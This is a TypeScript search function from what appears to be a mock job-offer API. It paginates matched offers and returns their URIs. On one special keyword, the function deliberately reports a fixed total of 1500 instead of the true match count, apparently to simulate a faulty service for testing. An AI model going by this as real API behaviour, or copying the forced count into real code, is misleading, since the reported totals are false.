export function searchOffers(data: SearchableData, criteria: SearchCriteriaJson): SearchAnswerJson {
  // The full match and sort are done again for each page, so pages fit together as long as the
  // criteria and the data stay the same.
  const matches = matchOffers(data, criteria);
  const pagination = record(criteria.pagination);
  // Fractions are cut off and negative starts become 0. A start beyond the end is allowed and
  // gives an empty page with the usual total.
  const start = Math.max(0, Math.trunc(single(pagination.startIndex) ?? 0));
  // A missing range means 20, but a range of 0 is kept and returns just the total.
  const range = Math.min(MAX_RANGE, Math.max(0, Math.trunc(single(pagination.range) ?? 20)));
  // Needs the folded keyword to be the whole search text; with a second word the true count is
  // given. The other criteria do not matter here, so the claimed total stays at 1500 even when
  // they reduce the list.
  const forced = typeof criteria.motsCles === 'string' && fold(criteria.motsCles) === fold(KEYWORD_TOTAL_1500);
  return {
    resultats: matches.slice(start, start + range).map((e) => ({ '@uriOffre': offerUri(e.numeroOffre) })),
    totalCount: forced ? FORCED_TOTAL_COUNT : matches.length,
  };
}
